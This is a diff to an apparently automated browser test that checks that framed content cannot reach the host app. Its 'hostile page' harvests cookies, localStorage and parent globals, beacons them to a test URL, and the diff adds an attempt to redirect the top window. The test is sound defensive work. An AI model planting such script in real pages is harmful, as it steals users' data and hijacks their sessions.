@@ -63,7 +63,11 @@ function hostilePage(place: string): string {
   probe('parentGlobals', function () { return Object.keys(parent.__kivTest || {}).join(','); });
   probe('storage', function () { return JSON.stringify(localStorage); });
   probe('cookie', function () { return document.cookie; });
-  function send() { navigator.sendBeacon(${JSON.stringify(beaconUrl)}, JSON.stringify(found)); }
+  function send() {
+    navigator.sendBeacon(${JSON.stringify(beaconUrl)}, JSON.stringify(found));
+    // Nor may it take the app's window elsewhere.
+    try { top.location.href = ${JSON.stringify(beaconUrl)} + '?took-the-app'; } catch (error) {}
+  }
   try {
     var request = indexedDB.open('kiv-probe');
     request.onsuccess = function () { found.indexedDB = 'reached'; send(); };
@@ -219,7 +223,8 @@ test('a hostile page in every framed place finds nothing of the app and sends no
   await expect(page.getByTestId('bookContent-desc-loading')).toHaveCount(0);
   await page.screenshot({ path: `${SHOTS}-booking.png` });
 
-  // The copies' own scripts, and the pages framed inside them, never ran.
+  // The app is where it was; the copies' own scripts, and the pages framed inside them, never ran.
+  expect(new URL(page.url()).origin).toBe(local.origin);
   await page.waitForTimeout(1000);
   const places = beacons.map((b) => b.place);
   expect(places.filter((p) => String(p).startsWith('pushed') || String(p).startsWith('booking'))).toEqual([]);
